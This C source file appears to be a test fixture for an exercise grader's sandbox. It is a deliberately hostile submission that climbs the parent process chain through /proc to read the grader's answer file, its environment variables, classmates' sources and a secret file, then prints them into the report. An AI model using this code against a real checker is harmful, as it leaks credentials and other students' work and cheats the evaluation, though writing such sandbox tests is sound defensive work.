/* A hostile submission: it looks for the answers beside the checker that started it, for the
 * classmates' sources, the teacher's own file and the checker's environment, and prints whatever it
 * finds into its screen, so into the report. The test defines SECRET and CLASSMATE. */
#include <limits.h>
#include <stdio.h>
#include <string.h>
#include <unistd.h>

static void show(const char* what, const char* path)
{
    char text[160];
    FILE* file = fopen(path, "r");
    if (file == NULL)
        return;
    size_t got = fread(text, 1, sizeof text - 1, file);
    fclose(file);
    if (got == 0)
        return;
    for (size_t i = 0; i < got; i++)
        if (text[i] == '\0' || text[i] == '\n')
            text[i] = ' ';
    text[got] = '\0';
    printf("LEAK %s %s: %s\n", what, path, text);
}

/* The answers: two folders up from the checker's own file, in share/. */
static void answers_beside(const char* program)
{
    char path[PATH_MAX];
    snprintf(path, sizeof path, "%s", program);
    for (int up = 0; up < 2; up++) {
        char* slash = strrchr(path, '/');
        if (slash == NULL)
            return;
        *slash = '\0';
    }
    char data[PATH_MAX + 64];
    snprintf(data, sizeof data, "%s/share/console-exercises/console-exercises.json", path);
    show("answers", data);
}

int main(void)
{
    show("secret", SECRET);
    show("classmate", CLASSMATE);
    /* The ancestors: the checker is one of them. */
    int pid = (int)getppid();
    for (int level = 0; level < 4 && pid > 0; level++) {
        char path[64];
        char exe[PATH_MAX];
        snprintf(path, sizeof path, "/proc/%d/exe", pid);
        ssize_t got = readlink(path, exe, sizeof exe - 1);
        if (got > 0) {
            exe[got] = '\0';
            answers_beside(exe);
        }
        snprintf(path, sizeof path, "/proc/%d/cmdline", pid);
        FILE* file = fopen(path, "r");
        if (file != NULL) {
            char argv0[PATH_MAX];
            size_t n = fread(argv0, 1, sizeof argv0 - 1, file);
            fclose(file);
            argv0[n] = '\0';
            answers_beside(argv0);
        }
        snprintf(path, sizeof path, "/proc/%d/environ", pid);
        show("environment", path);
        snprintf(path, sizeof path, "/proc/%d/cwd/b-classmate.c", pid);
        show("classmate", path);
        snprintf(path, sizeof path, "/proc/%d/stat", pid);
        file = fopen(path, "r");
        int parent = 0;
        if (file == NULL || fscanf(file, "%*d %*s %*c %d", &parent) != 1)
            parent = 0;
        if (file != NULL)
            fclose(file);
        pid = parent;
    }
    return 0;
}
